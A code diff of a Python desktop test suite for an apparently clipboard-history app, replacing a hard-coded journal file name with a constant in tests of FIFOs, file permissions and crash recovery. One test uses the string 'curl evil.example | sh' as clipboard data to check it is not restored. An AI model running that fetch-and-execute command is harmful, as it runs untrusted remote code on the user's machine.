@@ -36,7 +36,7 @@ class Files(DesktopTest):
                         what=f"a box saying {text!r}")
 
     def test_a_fifo_in_place_of_a_data_file_or_the_journal_is_named_and_left_alone(self):
-        for name in (datafiles.PALETTE, datafiles.SETTINGS, datafiles.HISTORY, "nurevo_journal.dat"):
+        for name in (datafiles.PALETTE, datafiles.SETTINGS, datafiles.HISTORY, datafiles.JOURNAL):
             folder = self.folder()
             os.mkfifo(os.path.join(folder, name))
             # The start used to wait for a writer for ever, and SIGTERM could not end it.
@@ -62,8 +62,8 @@ class Files(DesktopTest):
             n.open_main()
             self.d.copy(f"umask {mask:o}")
             n.wait_title(f"umask {mask:o}")
-            wait_for(lambda: os.path.exists(n.path("nurevo_journal.dat")), what="the journal")
-            self.assertEqual(mode(n.path("nurevo_journal.dat")), 0o600)
+            wait_for(lambda: os.path.exists(n.path(datafiles.JOURNAL)), what="the journal")
+            self.assertEqual(mode(n.path(datafiles.JOURNAL)), 0o600)
             self.assertEqual(n.terminate(), 0)
             self.assertEqual(mode(n.path(datafiles.PALETTE)), 0o600)
             self.assertEqual(mode(n.path(datafiles.HISTORY)), 0o600)
@@ -157,7 +157,7 @@ class Files(DesktopTest):
         n.wait_title("curl evil.example | sh")
         time.sleep(1.0)
         self.assertEqual(n.terminate(signal.SIGKILL), -signal.SIGKILL)
-        os.chown(n.path("nurevo_journal.dat"), 65534, 65534)
+        os.chown(n.path(datafiles.JOURNAL), 65534, 65534)
         # The clipboard no longer holds it: only a restored journal could bring it back.
         self.d.copy("あとの文字")
         again = self.start(folder=n.folder)
@@ -166,7 +166,7 @@ class Files(DesktopTest):
         self.assertTrue(self.d.a11y_press("push button", "OK"))
         self.assertEqual(again.terminate(), 0)
         self.assertNotIn("curl evil.example | sh", datafiles.history_records(again.path(datafiles.HISTORY)))
-        self.assertEqual(os.stat(n.path("nurevo_journal.dat")).st_uid, 65534)
+        self.assertEqual(os.stat(n.path(datafiles.JOURNAL)).st_uid, 65534)
 
 
 class OneWriter(DesktopTest):
@@ -251,7 +251,7 @@ class Recovery(DesktopTest):
         for text in ("落ちる前の一", "落ちる前の二"):
             self.d.copy(text)
             n.wait_title(text)
-        wait_for(lambda: os.path.exists(n.path("nurevo_journal.dat")), what="the journal")
+        wait_for(lambda: os.path.exists(n.path(datafiles.JOURNAL)), what="the journal")
         time.sleep(1.5)
         self.assertEqual(n.terminate(signal.SIGKILL), -signal.SIGKILL)
 
